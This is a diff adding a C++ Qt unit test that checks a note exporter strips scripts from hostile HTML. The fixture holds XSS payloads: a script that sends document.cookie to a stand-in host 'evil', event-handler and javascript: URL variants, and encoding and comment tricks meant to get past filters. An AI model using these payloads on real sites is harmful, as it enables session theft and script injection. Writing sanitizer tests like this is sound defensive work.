@@ -6,6 +6,7 @@
 
 #include <QDir>
 #include <QFileInfo>
+#include <QRegularExpression>
 
 #include <gtest/gtest.h>
 #include <cerrno>
@@ -116,6 +117,34 @@ TEST_F(NoteExportTest, PlainNoteIsWrittenUnchangedWithAnEmptyFolder)
     EXPECT_EQ(htmlOf(out.file(QStringLiteral("plain.html"))), html);
     EXPECT_TRUE(QFileInfo(out.file(QStringLiteral("plain_files"))).isDir());
     EXPECT_TRUE(entries(out.file(QStringLiteral("plain_files"))).isEmpty());
+}
+
+// A page written for a browser that runs scripts: nothing of a synced note
+// may run there, and its content otherwise stays.
+TEST_F(NoteExportTest, AHostileNotesPageCarriesNoScript)
+{
+    const TNotePtr note = fx.newNote(
+        QStringLiteral("hostile"),
+        QStringLiteral("<p id=\"t\">正文</p><script>fetch('http://evil/'+document.cookie)</script>"
+                       "<img src=\"x\" onerror=\"alert(1)\"><a href=\"javascript:alert(2)\">link</a>"
+                       "<a href=\" &#106;avascript&colon;alert(3)\">link2</a><body onload=alert(4)>"
+                       "<svg><a xlink:href=\"JAVASCRIPT:alert(5)\"><text>s</text></a></svg>"
+                       "<iframe srcdoc=\"&lt;script&gt;alert(6)&lt;/script&gt;\"></iframe>"
+                       "<!-- <a title=\" --><img src=x onerror=alert(7)>\">"
+                       "<a href=\"https://example.org/\">web</a>"));
+    TNoteExportManager manager(*fx.store);
+    manager.SetOutputDir(out.path());
+    manager.AddTask(note->GetID(), QStringLiteral("hostile.html"));
+    manager.Execute();
+    const QString html = htmlOf(out.file(QStringLiteral("hostile.html")));
+    EXPECT_FALSE(html.contains(QLatin1String("<script"), Qt::CaseInsensitive)) << html.toStdString();
+    EXPECT_FALSE(html.contains(QLatin1String("javascript"), Qt::CaseInsensitive)) << html.toStdString();
+    EXPECT_FALSE(html.contains(QLatin1String("&#106;"))) << html.toStdString();
+    EXPECT_FALSE(html.contains(QLatin1String("srcdoc"), Qt::CaseInsensitive)) << html.toStdString();
+    EXPECT_FALSE(html.contains(QRegularExpression(QStringLiteral("\\son[a-z]+\\s*="), QRegularExpression::CaseInsensitiveOption)))
+        << html.toStdString();
+    EXPECT_TRUE(html.startsWith(QStringLiteral("<p id=\"t\">正文</p>"))) << html.toStdString();
+    EXPECT_TRUE(html.contains(QStringLiteral("<a href=\"https://example.org/\">web</a>"))) << html.toStdString();
 }
 
 TEST_F(NoteExportTest, NameCollisionsGetNumbersAndNothingIsReplaced)
